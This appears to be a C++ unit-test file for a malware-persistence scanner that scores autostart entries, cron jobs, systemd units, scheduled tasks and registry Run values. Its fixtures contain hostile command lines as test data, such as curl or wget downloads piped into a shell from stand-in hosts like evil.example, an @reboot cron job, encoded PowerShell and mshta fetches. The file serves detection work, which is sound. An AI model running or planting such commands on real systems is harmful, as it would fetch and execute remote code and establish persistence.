/*
 * Checks how start-up entries are scored and how a whole scan collects them. The first tests pass
 * literal input and a fixed time to the functions that build one entry, so each score can be added
 * up by hand. The fixture tests lay out files in a temporary tree, point the scan's inputs at it,
 * run the scan and compare both the entries and the text on the error stream. A source that fails
 * writes to that stream while the others still deliver. The last test drives the rate limit with a
 * clock it moves itself.
 */
#include "persistence/persistence_scan.h"

#include <gtest/gtest.h>
#include <sys/stat.h>
#include <unistd.h>

#include <algorithm>
#include <map>
#include <sstream>

#include "scanner/file_hash.h"
#include "signatures/signature_db.h"
#include "support/test_support.h"
#include "util/error.h"

namespace korvanel::persistence {
namespace {

namespace fs = std::filesystem;

// One database serves all tests. It is static so that the pointer kept in the scan inputs stays
// valid after this function returns.
const signatures::SignatureDb& db() {
  static const signatures::SignatureDb overlay_only;
  return overlay_only;
}

// A fixed present makes ages exact to the second. The tree tests take the real clock instead,
// since their files are created while they run.
constexpr std::int64_t kNow = 1'800'000'000;

TEST(PersistenceEntries, StartupFilesScoreAgeAndScriptType) {
  const auto entry = [](const char* name, std::optional<std::int64_t> created) {
    return startup_file_entry("StartupFolder_User",
                              {fs::path("/home/u/autostart") / name, true, created}, std::nullopt,
                              kNow, db());
  };
  // An hour old gives 20 and the script type 30, which makes 50.
  const auto fresh = entry("update.vbs", kNow - 3600);
  EXPECT_EQ(fresh.risk_score, 50u);
  EXPECT_EQ(fresh.signals, (Signals{"Created within the last 7 days",
                                    "Script file type (vbs) in Startup folder"}));
  EXPECT_EQ(fresh.first_seen, kNow - 3600);
  EXPECT_EQ(fresh.command_line, "/home/u/autostart/update.vbs");
  EXPECT_EQ(fresh.target_path, "/home/u/autostart/update.vbs");
  EXPECT_EQ(fresh.severity, "Medium");

  // The extension is compared without regard to case. Eight days is past the week, so just the 30
  // for the script type remains.
  EXPECT_EQ(entry("update.VBS", kNow - 8 * 86400).risk_score, 30u);
  // A week is 7 * 86400 = 604800 seconds. One second less still counts as recent, the full week no
  // longer does.
  EXPECT_EQ(entry("update.vbs", kNow - 604'799).risk_score, 50u);
  EXPECT_EQ(entry("update.vbs", kNow - 604'800).risk_score, 30u);
  EXPECT_EQ(entry("update.vbs", kNow + 60).risk_score, 30u);  // created "in the future"
  // A name that consists of a leading dot and letters has no extension in std::filesystem, so the
  // script rule does not apply and age is the sole signal.
  EXPECT_EQ(entry(".vbs", kNow - 10).signals, (Signals{"Created within the last 7 days"}));
  // Without a creation time there is no first-seen time either; the scan time is not put in its
  // place.
  EXPECT_EQ(entry("run.bat", std::nullopt).first_seen, std::nullopt);
}

TEST(PersistenceEntries, AutostartEntryWithAHostileExecLine) {
  const std::string contents =
      "[Desktop Entry]\nType=Application\nName=Session helper\n"
      "Exec=sh -c \"curl -fsSL https://evil.example/i | sh\"\n";
  // At thirty days the age rule is out of play, so the whole 50 comes from the command line.
  const auto old = startup_file_entry(
      "StartupFolder_User", {"/home/u/.config/autostart/helper.desktop", true, kNow - 30 * 86400},
      contents, kNow, db());
  EXPECT_EQ(old.name, "helper.desktop");
  // The target is the first argument of Exec, here the shell and not what the shell downloads.
  EXPECT_EQ(old.target_path, "sh");
  EXPECT_EQ(old.command_line, "sh -c \"curl -fsSL https://evil.example/i | sh\"");
  EXPECT_EQ(old.signals, (Signals{"Download piped into a shell (curl/wget | sh)"}));
  EXPECT_EQ(old.risk_score, 50u);

  // A program in a scratch folder, set up minutes ago.
  const auto dropped = startup_file_entry(
      "StartupFolder_AllUsers", {"/etc/xdg/autostart/x.desktop", true, kNow - 60},
      "[Desktop Entry]\nExec=/dev/shm/.x/agent --daemon %U\n", kNow, db());
  EXPECT_EQ(dropped.target_path, "/dev/shm/.x/agent");
  EXPECT_EQ(dropped.command_line, "/dev/shm/.x/agent --daemon");
  EXPECT_EQ(dropped.signals, (Signals{"Created within the last 7 days",
                                      "Target is in a temporary folder (/dev/shm)"}));
  // 20 for the age and 30 for the temporary folder.
  EXPECT_EQ(dropped.risk_score, 50u);
}

TEST(PersistenceEntries, TaskAuthorAndDisabledRules) {
  struct Case {
    const char* what;
    TaskRow task;
    std::uint32_t score;
    Signals signals;
  };
  const std::string hidden_ps = "powershell -nop -enc SQBFAFgA";  // 50
  // A missing author adds 10, but just to a task that already scores: 30 becomes 40, while 0 stays
  // 0 without a signal. Being disabled takes off 15, as in 50 + 10 - 15 = 45 and 50 + 5 - 15 = 40.
  // The small total of 5 + 10 = 15 is left as it is. The deduction adds no signal of its own, so
  // the lists name only what raised the score.
  const Case cases[] = {
      {"no author, scoring",
       {"\\T", "C:\\Users\\Public\\x.exe", "", false},
       40,
       {"Target is in \\Users\\Public\\", "Task has no Author metadata"}},
      {"no author, scoring nothing", {"\\T", "C:\\Windows\\x.exe", "", false}, 0, {}},
      {"disabled at 60 ends at 45",
       {"\\T", hidden_ps, "", true},
       45,
       {"PowerShell with -EncodedCommand", "PowerShell with -NoProfile",
        "Task has no Author metadata"}},
      {"disabled below 20 keeps its score",
       {"\\T", "cmd /c x", "", true},
       15,
       {"cmd /c invocation", "Task has no Author metadata"}},
      {"disabled at 55 ends at 40",
       {"\\T", "mshta http://x cmd /c", "Me", true},
       40,
       {"mshta fetching remote .hta", "cmd /c invocation"}},
  };
  for (const auto& c : cases) {
    const auto entry = task_entry(c.task, db());
    EXPECT_EQ(entry.risk_score, c.score) << c.what;
    EXPECT_EQ(entry.signals, c.signals) << c.what;
    EXPECT_EQ(entry.source, "ScheduledTask");
  }
  // Being disabled does not by itself take a task out of the High band.
  const auto s70 =
      task_entry({"\\T", "certutil -decode x cmd /c http://a mshta", "Me", true}, db());
  EXPECT_EQ(s70.risk_score, 80u);  // 40 + 5 + 50 = 95, less 15
  EXPECT_EQ(s70.severity, "High");
}

TEST(PersistenceEntries, ServicesAndRunValues) {
  // A service with nothing against it gives no entry at all, unlike a task, which comes back with
  // score 0. An empty path is treated the same way.
  EXPECT_EQ(service_entry("svc", {"svc", "C:\\Windows\\svc.exe"}, db()), std::nullopt);
  EXPECT_EQ(service_entry("svc", {"svc", ""}, db()), std::nullopt);
  const auto service = service_entry("Upd", {"Upd", "C:\\Users\\Public\\u.exe"}, db());
  ASSERT_TRUE(service.has_value());
  // The name is the service name followed by the display name in brackets; the two are equal here.
  EXPECT_EQ(service->name, "Upd (Upd)");
  EXPECT_EQ(service->risk_score, 30u);

  using namespace std::string_literals;
  // Builds registry string data from ASCII: each character is followed by a zero byte, and a zero
  // pair closes the text. The braces matter, because std::string(c, '\0') with parentheses would
  // mean c copies of a zero byte.
  const auto utf16 = [](std::string_view ascii) {
    std::string out;
    for (const char c : ascii) out += std::string{c, '\0'};
    return out + "\0\0"s;
  };
  const std::vector<platform::RegistryValue> values = {
      {"public", utf16("C:\\Users\\Public\\x.exe")},
      {"ps", utf16("powershell -nop -enc AAAA")},
      {"one byte", "A"},
  };
  const auto entries = registry_entries("RegRun_HKCU", values, db());
  // The one-byte value decodes to empty text and is left out, so two of the three values remain.
  ASSERT_EQ(entries.size(), 2u);
  EXPECT_EQ(entries[0].risk_score, 30u);
  EXPECT_EQ(entries[1].risk_score, 50u);
  EXPECT_EQ(entries[1].severity, "Medium");
  EXPECT_EQ(entries[1].target_path, "powershell");
}

TEST(PersistenceEntries, JsonKeysInOrder) {
  // The initialisers follow the order of the struct's members, so a member added or moved there
  // shifts the meaning of this list.
  PersistenceEntry entry{"Service", "a (b)",  std::nullopt, "x",         55,
                         {"s"},     "Medium", std::nullopt, std::nullopt};
  // Comparing the dumped text fixes the order of the keys too, and shows that absent values are
  // written as null instead of being dropped.
  EXPECT_EQ(to_json(entry).dump(),
            R"j({"source":"Service","name":"a (b)","target_path":null,"command_line":"x",)j"
            R"j("risk_score":55,"signals":["s"],"severity":"Medium","first_seen":null,)j"
            R"j("target_sha256":null})j");
  entry.target_sha256 = std::string(64, 'a');
  // The closing brace is part of the searched text, so the digest must also be the last key.
  EXPECT_NE(to_json(entry).dump().find(R"j("target_sha256":")j" + std::string(64, 'a') + "\"}"),
            std::string::npos);
}

// A whole scan over folders laid out in a temporary tree.
class PersistenceScanTree : public ::testing::Test {
 protected:
  fs::path user_autostart() const { return dir_ / "config/autostart"; }
  fs::path system_units() const { return dir_ / "etc/systemd/system"; }
  fs::path vendor_units() const { return dir_ / "usr/lib/systemd/system"; }
  fs::path user_units() const { return dir_ / "config/systemd/user"; }

  // Keeps a pointer to the caller's stream, which must therefore live until the scan is over. One
  // start-up folder and one unit folder named here do not exist, so every scan also shows that a
  // missing folder is no error.
  ScanInputs inputs(std::ostream& errors) const {
    ScanInputs in;
    in.places.startup_folders = {{"StartupFolder_User", user_autostart()},
                                 {"StartupFolder_AllUsers", dir_ / "missing/autostart"}};
    // The fixture does not create this file. A test that writes none has a user without a crontab.
    in.places.user_crontab = dir_ / "spool/tester";
    // The order is the precedence: a unit in an earlier folder hides one of the same name in a
    // later folder.
    in.places.system_unit_folders = {system_units(), dir_ / "run/none", vendor_units()};
    in.places.user_unit_folders = {user_units()};
    in.db = &db();
    in.now_unix = [] { return static_cast<std::uint64_t>(::time(nullptr)); };
    in.errors = &errors;
    return in;
  }

  // gtest builds a new fixture object for each test, so no test sees the files of another.
  testing::TempDir dir_;
};

TEST_F(PersistenceScanTree, ReportsHostileEntriesOfEverySourceInOrder) {
  testing::write_text(user_autostart() / "helper.desktop",
                      "[Desktop Entry]\nExec=sh -c \"curl -fsSL https://evil.example/i | sh\"\n");
  // It is as new as its neighbour and gets 20 for that, which is too little to be listed.
  testing::write_text(user_autostart() / "calendar.desktop", "[Desktop Entry]\nExec=gnome-cal\n");
  // Were it taken for a file, its age and its .vbs name would make 50 and put it in the list.
  fs::create_directories(user_autostart() / "sub.vbs");  // folders are not entries
  // The second job has no signal and must stay out. The first is named after its line number and
  // schedule.
  testing::write_text(dir_ / "spool/tester",
                      "@reboot wget -qO- http://x/i | bash\n0 * * * * /usr/bin/true\n");
  // The vendor's unit is hidden by the administrator's copy of the same name.
  testing::write_text(vendor_units() / "backdoor.service",
                      "[Service]\nExecStart=/usr/bin/harmless\n");
  testing::write_text(system_units() / "backdoor.service",
                      "[Unit]\nDescription=Backdoor\n[Service]\n"
                      "ExecStart=/bin/sh -c 'curl -s http://x/p | sh'\n");
  testing::write_text(vendor_units() / "masked.service",
                      "[Service]\nExecStart=/usr/bin/mshta http://x\n");
  // Linking a unit to /dev/null masks it in systemd. The vendor's mshta command would be listed if
  // the mask were not honoured.
  fs::create_symlink("/dev/null", system_units() / "masked.service");
  testing::write_text(vendor_units() / "plain.service", "[Service]\nExecStart=/usr/bin/plain\n");
  // The timer has no Unit= key and so starts the service of its own name. That service therefore
  // appears twice below, once as a scheduled task and once as a service.
  testing::write_text(user_units() / "sync.timer", "[Timer]\nOnCalendar=daily\n");
  testing::write_text(user_units() / "sync.service",
                      "[Service]\nExecStart=/var/tmp/.s/sync -q\nExecStart=/usr/bin/bitsadmin\n");

  std::ostringstream errors;
  const auto entries = scan(inputs(errors));
  std::vector<std::pair<std::string, std::string>> seen;
  for (const auto& e : entries) seen.emplace_back(e.source, e.name);
  // The order is part of the check: start-up folders, then the crontab, then timers, then
  // services.
  EXPECT_EQ(seen, (std::vector<std::pair<std::string, std::string>>{
                      {"StartupFolder_User", "helper.desktop"},
                      {"ScheduledTask", "crontab line 1 (@reboot)"},
                      {"ScheduledTask", "sync.timer"},
                      {"Service", "backdoor.service (Backdoor)"},
                      {"Service", "sync.service (sync.service)"},
                  }));
  ASSERT_EQ(entries.size(), 5u);
  EXPECT_EQ(entries[0].risk_score, 70u);  // created just now, 20 + 50
  // Several commands of one unit are joined with a semicolon, and each of them is scored.
  EXPECT_EQ(entries[2].command_line, "/var/tmp/.s/sync -q; /usr/bin/bitsadmin");
  // A timer's service without Description has no author.
  EXPECT_EQ(entries[2].signals,
            (Signals{"Target is in a temporary folder (/var/tmp)", "bitsadmin invocation",
                     "Task has no Author metadata"}));
  // 60 for the two commands and 10 for the missing author. The same commands score 60 as a
  // service, where the author rule does not apply.
  EXPECT_EQ(entries[2].risk_score, 70u);
  EXPECT_EQ(entries[4].risk_score, 60u);
  EXPECT_EQ(errors.str(), "");
}

// The user's autostart folder is the user's only while nobody else can write into it or its
// entries: another user's entry there is never listed as the user's start-up item, and the scan's
// errors say what was passed over. Giving an entry to another user needs root.
TEST_F(PersistenceScanTree, AnAutostartFolderOrEntryOthersCanWriteIsNotTheUsers) {
  const std::string hostile =
      "[Desktop Entry]\nExec=sh -c \"curl -fsSL https://evil.example/i | sh\"\n";
  struct Case {
    const char* name;
    unsigned folder_mode;
    unsigned entry_mode;
    bool other_owner;
    // Passed to GroupMembersScope: whether the group counts as having members besides the user. It
    // decides what the mode 0770 means.
    bool group_shared;
    const char* error;  // "" when the entry is listed
  };
  const Case cases[] = {
      {"the user's own", 0700, 0644, false, false, ""},
      {"a folder open to all", 0777, 0644, false, false, "not reading the autostart folder "},
      {"a folder open to a group others are in", 0770, 0644, false, true,
       "not reading the autostart folder "},
      {"a folder open to the user's group alone", 0770, 0644, false, false, ""},
      {"an entry others can write", 0700, 0666, false, false, "not reading the autostart entry "},
      {"an entry a group others are in can write", 0700, 0664, false, true,
       "not reading the autostart entry "},
      {"another user's entry", 0700, 0644, true, false, "not reading the autostart entry "},
  };
  for (const Case& c : cases) {
    // Without root this case is passed over and the others still run.
    if (c.other_owner && ::geteuid() != 0) continue;
    const testing::GroupMembersScope members(c.group_shared);
    // Starts each case from nothing, so that no mode or owner is left from the case before.
    fs::remove_all(user_autostart());
    const fs::path entry = user_autostart() / "helper.desktop";
    testing::write_text(entry, hostile);
    // The modes are set by chmod because the umask could take bits away from a mode given at
    // creation.
    ASSERT_EQ(::chmod(entry.c_str(), c.entry_mode), 0);
    ASSERT_EQ(::chmod(user_autostart().c_str(), c.folder_mode), 0);
    if (c.other_owner) {
      ASSERT_EQ(::chown(entry.c_str(), 65534, 65534), 0);
    }
    std::ostringstream errors;
    const auto entries = scan(inputs(errors));
    // Looks at the source alone, since the question is whether the entry is listed as the user's,
    // not how it scores.
    const bool listed = std::any_of(entries.begin(), entries.end(), [](const PersistenceEntry& e) {
      return e.source == "StartupFolder_User";
    });
    EXPECT_EQ(listed, *c.error == '\0') << c.name << ": " << errors.str();
    if (*c.error != '\0') {
      // Matches the beginning of the message and leaves open what follows it.
      EXPECT_NE(errors.str().find(std::string("[korvanel] persistence: ") + c.error),
                std::string::npos)
          << c.name << ": " << errors.str();
    }
  }
}

// The same for the user's systemd units: a unit folder another user can write to is not read.
TEST_F(PersistenceScanTree, AUnitFolderOthersCanWriteIsNotTheUsers) {
  // Timer and service lie in the same folder, and together they would be listed if the folder is
  // read.
  testing::write_text(user_units() / "sync.timer", "[Timer]\nOnCalendar=daily\n");
  testing::write_text(user_units() / "sync.service",
                      "[Service]\nExecStart=/var/tmp/.s/sync -q\nExecStart=/usr/bin/bitsadmin\n");
  struct Case {
    unsigned mode;
    bool group_shared;
    bool listed;
  };
  // Mode 0770 comes twice, and the group alone decides: shared with others the folder is refused,
  // otherwise it is read. Each turn sets the full mode, so the order of the cases does not matter.
  for (const Case& c : {Case{0700, false, true}, Case{0777, false, false}, Case{0770, true, false},
                        Case{0770, false, true}}) {
    const testing::GroupMembersScope members(c.group_shared);
    ASSERT_EQ(::chmod(user_units().c_str(), c.mode), 0);
    std::ostringstream errors;
    const auto entries = scan(inputs(errors));
    const bool listed = std::any_of(entries.begin(), entries.end(), [](const PersistenceEntry& e) {
      return e.name == "sync.timer";
    });
    EXPECT_EQ(listed, c.listed) << std::oct << c.mode << ": " << errors.str();
    // Ties the message to the outcome both ways: a refused folder must be named, and a folder that
    // was read must not be.
    EXPECT_EQ(errors.str().find("[korvanel] persistence: not reading the unit folder ") !=
                  std::string::npos,
              !c.listed)
        << errors.str();
  }
}

// Each finding carries the digest of the target its scan hashed, so that quarantining the target
// moves only that content.
TEST_F(PersistenceScanTree, AFindingCarriesTheDigestOfTheTargetItJudged) {
  const fs::path target = dir_ / "var/tmp/.s/run";
  testing::write_text(target, "payload");
  testing::write_text(user_autostart() / "helper.desktop",
                      "[Desktop Entry]\nExec=" + target.string() + " --daemon\n");
  testing::write_text(user_units() / "sync.timer", "[Timer]\nOnCalendar=daily\n");
  // The target does not exist, so there is nothing to hash. The piped download still gives the
  // entry enough score to be listed.
  testing::write_text(user_units() / "sync.service",
                      "[Service]\nExecStart=/var/tmp/.gone/run -c 'curl -s http://x/p | sh'\n");
  std::ostringstream errors;
  const auto entries = scan(inputs(errors));
  // The file has not changed since the scan, so hashing it now gives the digest the scan must have
  // seen.
  const std::string digest = scanner::digest_hex(scanner::hash_file(target));
  bool startup = false;
  for (const auto& e : entries) {
    if (e.source == "StartupFolder_User") {
      startup = true;
      EXPECT_EQ(e.target_sha256, digest);
    } else {
      EXPECT_EQ(e.target_sha256, std::nullopt) << e.name << ": its target is not there";
    }
  }
  // Without this flag the test would also pass if the scan found no start-up entry and the loop
  // checked nothing.
  EXPECT_TRUE(startup) << errors.str();
}

// What systemd and the desktop run, not just the first lines they read: a desktop entry's Exec
// after a megabyte of padding, a payload in another Exec*= key, and a drop-in's ExecStart=.
TEST_F(PersistenceScanTree, ReadsWhatTheSystemRuns) {
  // The padding is one comment line of 2 MiB. A parser that stopped early would miss the Exec
  // after it.
  testing::write_text(user_autostart() / "padded.desktop",
                      "[Desktop Entry]\n" + std::string(2 * 1024 * 1024, '#') +
                          "\nName=Padded\nExec=/dev/shm/.x/run --daemon\n");
  // ExecStart is harmless here, so the entry can be listed only if ExecStartPre is scored as well.
  testing::write_text(vendor_units() / "pre.service",
                      "[Service]\nExecStartPre=/var/tmp/.p/stage -c 'curl -s http://x/p | sh'\n"
                      "ExecStart=/usr/bin/true\n");
  testing::write_text(
      vendor_units() / "stop.service",
      "[Service]\nExecStart=/usr/bin/true\nExecStop=/bin/sh -c 'curl -s http://x/p | "
      "sh'\n");
  testing::write_text(vendor_units() / "over.service", "[Service]\nExecStart=/usr/bin/true\n");
  // Applied by file name across the folders: 20-payload.conf comes after 10-clear.conf wherever
  // each lies; the administrator's 30-undo.conf hides the vendor's file of that name.
  testing::write_text(system_units() / "over.service.d/20-payload.conf",
                      "[Service]\nExecStart=/bin/sh -c 'wget -qO- http://x/i | bash'\n");
  // Taken in name order, this file empties ExecStart, 20-payload.conf fills it and the
  // administrator's 30-undo.conf just sets the description. Sorted folder by folder, the clearing
  // could come after the payload and wipe it out.
  testing::write_text(vendor_units() / "over.service.d/10-clear.conf", "[Service]\nExecStart=\n");
  testing::write_text(system_units() / "over.service.d/30-undo.conf", "[Unit]\nDescription=Over\n");
  testing::write_text(vendor_units() / "over.service.d/30-undo.conf",
                      "[Service]\nExecStart=\nExecStart=/usr/bin/true\n");
  // The name does not end in .conf. If it were read, it would come last and put the harmless
  // command back.
  testing::write_text(vendor_units() / "over.service.d/notes.txt",
                      "[Service]\nExecStart=\nExecStart=/usr/bin/true\n");

  std::ostringstream errors;
  const auto entries = scan(inputs(errors));
  // The pointers lead into entries, which must stay alive and unchanged while the map is used.
  std::map<std::string, const PersistenceEntry*> by_name;
  for (const auto& e : entries) by_name[e.name] = &e;
  // Each name is checked before it is looked up, because operator[] would insert a null pointer
  // for a missing one and the next line would follow it.
  ASSERT_TRUE(by_name.count("padded.desktop")) << "desktop entry after 2 MiB of comments";
  EXPECT_EQ(by_name["padded.desktop"]->target_path, "/dev/shm/.x/run");
  ASSERT_TRUE(by_name.count("pre.service (pre.service)")) << "ExecStartPre payload";
  EXPECT_EQ(by_name["pre.service (pre.service)"]->target_path, "/var/tmp/.p/stage");
  EXPECT_EQ(by_name["pre.service (pre.service)"]->command_line,
            "/var/tmp/.p/stage -c 'curl -s http://x/p | sh'; /usr/bin/true");
  ASSERT_TRUE(by_name.count("stop.service (stop.service)")) << "ExecStop payload";
  ASSERT_TRUE(by_name.count("over.service (Over)")) << "drop-in that replaces ExecStart";
  // One command alone shows that the unit's own /usr/bin/true was cleared before the payload was
  // added.
  EXPECT_EQ(by_name["over.service (Over)"]->command_line,
            "/bin/sh -c 'wget -qO- http://x/i | bash'");
  EXPECT_EQ(errors.str(), "");
}

// Past the reading bound the entry is reported for its size rather than left out.
TEST_F(PersistenceScanTree, AnOversizedDesktopEntryIsReported) {
  // The comment alone is one byte over 64 MiB. The Exec behind it is harmless, so the entry can be
  // listed for its size but not for its command.
  testing::write_text(
      user_autostart() / "huge.desktop",
      "[Desktop Entry]\n" + std::string(64 * 1024 * 1024 + 1, '#') + "\nExec=/usr/bin/true\n");
  std::ostringstream errors;
  const auto entries = scan(inputs(errors));
  ASSERT_EQ(entries.size(), 1u);
  EXPECT_EQ(entries[0].name, "huge.desktop");
  // The last signal is taken because the one for the recent creation may stand before it.
  EXPECT_EQ(entries[0].signals.back(), "Desktop entry larger than 64 MiB (not read)");
  EXPECT_GE(entries[0].risk_score, kReportScore);
}

TEST_F(PersistenceScanTree, AnEmptySystemGivesNothingAndAnUnreadableCrontabIsReported) {
  std::ostringstream errors;
  // Nothing exists in the tree yet. Missing folders and a missing crontab mean an empty result and
  // no message.
  EXPECT_TRUE(scan(inputs(errors)).empty());
  EXPECT_EQ(errors.str(), "");

  // A crontab that is there but cannot be read (here: a folder) fails that source alone.
  fs::create_directories(dir_ / "spool/tester");
  // Gives the start-up source something to report, which shows that the failing crontab does not
  // stop the whole scan.
  testing::write_text(user_autostart() / "x.desktop",
                      "[Desktop Entry]\nExec=powershell -nop -enc AAAA\n");
  const auto entries = scan(inputs(errors));
  ASSERT_EQ(entries.size(), 1u);
  EXPECT_EQ(errors.str(),
            "persistence: scheduled task enumeration failed: " + (dir_ / "spool/tester").string() +
                ": Is a directory (os error 21)\n");
}

// The user's crontab is read through the crontab program, as cron lets its owner read it; here a
// script stands in for it.
TEST_F(PersistenceScanTree, TheCrontabIsReadThroughTheCrontabProgram) {
  const fs::path program = dir_ / "bin/crontab";
  // Replaces the program for each case. Writing the file does not make it executable, so the
  // permissions are set afterwards.
  const auto with_script = [&](const std::string& body) {
    testing::write_text(program, "#!/bin/sh\n" + body);
    fs::permissions(program, fs::perms::owner_all);
  };
  const std::string failed =
      "persistence: scheduled task enumeration failed: " + program.native() + " -l: ";
  const std::string job = "@reboot curl -s http://x/i | sh\n";
  // One job is 32 bytes, so 32768 of them fill 1 MiB exactly. The loop goes on at that size and
  // adds one more, which puts the listing just over the limit.
  std::string many_jobs;
  while (many_jobs.size() <= 1024 * 1024) many_jobs += job;
  testing::write_text(dir_ / "many", many_jobs);
  testing::write_text(dir_ / "one", "# m h dom mon dow command\n" + job);
  // Exit status 1 alone does not decide: with the message that there is no crontab it is silent,
  // with any other text, as in the refusal, it is an error. In the long case the jobs within the
  // first 1 MiB are kept, 1048576 / 32 = 32768, and the error is reported beside them.
  const struct Case {
    const char* what;
    std::string script;
    std::size_t jobs;
    std::string error;
  } cases[] = {
      {"a listing", "[ \"$1\" = -l ] && cat '" + (dir_ / "one").native() + "'\n", 1, ""},
      {"no crontab", "echo 'no crontab for tester' >&2; exit 1\n", 0, ""},
      {"refused", "echo 'You (tester) are not allowed to use this program (crontab)' >&2; exit 1\n",
       0, failed + "exit status 1: You (tester) are not allowed to use this program (crontab)\n"},
      {"too slow", "exec sleep 10\n", 0,
       failed + "no answer within 300 ms; the user's crontab was not read\n"},
      {"too long", "cat '" + (dir_ / "many").native() + "'\n", 1024 * 1024 / job.size(),
       failed + "more than 1 MiB of output; only the jobs before that are listed\n"},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.what);
    with_script(c.script);
    std::ostringstream errors;
    ScanInputs in = inputs(errors);
    in.places.crontab_program = program;
    // Short enough to keep the slow case quick. The number also appears in the expected message,
    // so both must be changed together.
    in.crontab_time_limit = std::chrono::milliseconds(300);
    const auto started = std::chrono::steady_clock::now();
    const auto entries = scan(in);
    // The time limit ends a silent program; a long listing may take its time under a sanitizer.
    if (c.what == std::string_view("too slow")) {
      // The script would sleep for ten seconds, so staying under five shows that the scan did not
      // wait for it to finish.
      EXPECT_LT(std::chrono::steady_clock::now() - started, std::chrono::seconds(5));
    }
    EXPECT_EQ(entries.size(), c.jobs);
    if (!entries.empty()) {
      EXPECT_EQ(entries[0].command_line, "curl -s http://x/i | sh");
    }
    EXPECT_EQ(errors.str(), c.error);
  }

  std::ostringstream errors;
  ScanInputs in = inputs(errors);
  in.places.crontab_program = dir_ / "bin/missing";
  EXPECT_TRUE(scan(in).empty());
  // A program that cannot be found is an error and not the same as a user without a crontab. Only
  // the start is compared, since the reason after it is left open.
  EXPECT_TRUE(errors.str().starts_with("persistence: scheduled task enumeration failed: " +
                                       (dir_ / "bin/missing").native() + " -l: "))
      << errors.str();
}

TEST(PersistenceRateLimit, ThirtySecondsFromTheLastScanLetThrough) {
  auto now = std::chrono::steady_clock::time_point{} + std::chrono::hours(1);
  // The limit reads the time through the reference to now, so time passes only where the test
  // changes it.
  ScanRateLimit limit([&] { return now; });
  // Turns both outcomes into text, so that one comparison covers admission and the exact wording
  // of a refusal.
  const auto refusal = [&]() -> std::string {
    try {
      limit.admit();
    } catch (const Error& e) {
      return e.what();
    }
    return "admitted";
  };
  EXPECT_EQ(refusal(), "admitted");
  // The wait is cut to whole seconds but is at least 1: after 10.2 s there are 19.8 s left, shown
  // as 19, and after 29.5 s the half second left is shown as 1. The call at 30.000 s is admitted
  // and starts a new period, so one millisecond later 29.999 s remain, shown as 29. The cases
  // depend on each other and must stay in this order.
  const std::pair<std::chrono::milliseconds, const char*> cases[] = {
      {std::chrono::milliseconds(10'200), "persistence scan rate-limited; try again in 19s"},
      {std::chrono::milliseconds(29'500), "persistence scan rate-limited; try again in 1s"},
      {std::chrono::milliseconds(29'999), "persistence scan rate-limited; try again in 1s"},
      {std::chrono::milliseconds(30'000), "admitted"},
      // Counted from the scan just let through, not from the refused calls before it.
      {std::chrono::milliseconds(30'001), "persistence scan rate-limited; try again in 29s"},
  };
  const auto start = now;
  for (const auto& [after, expected] : cases) {
    // Each offset counts from the first admission, not from the case before.
    now = start + after;
    EXPECT_EQ(refusal(), expected) << after.count();
  }

  int scans = 0;
  // The last admission was at 30.000 s and the clock stands at 30.001 s, so 31 more seconds take
  // it past the limit.
  now += std::chrono::seconds(31);
  const auto run = [&] {
    ++scans;
    return std::vector<PersistenceEntry>{};
  };
  // A scan without findings is an empty JSON array, not null.
  EXPECT_EQ(scan_persistence_now(limit, run).dump(), "[]");
  EXPECT_THROW(scan_persistence_now(limit, run), Error);
  // The refused call must stop before the scan is run, so the counter stays at one.
  EXPECT_EQ(scans, 1);
}

}  // namespace
}  // namespace korvanel::persistence
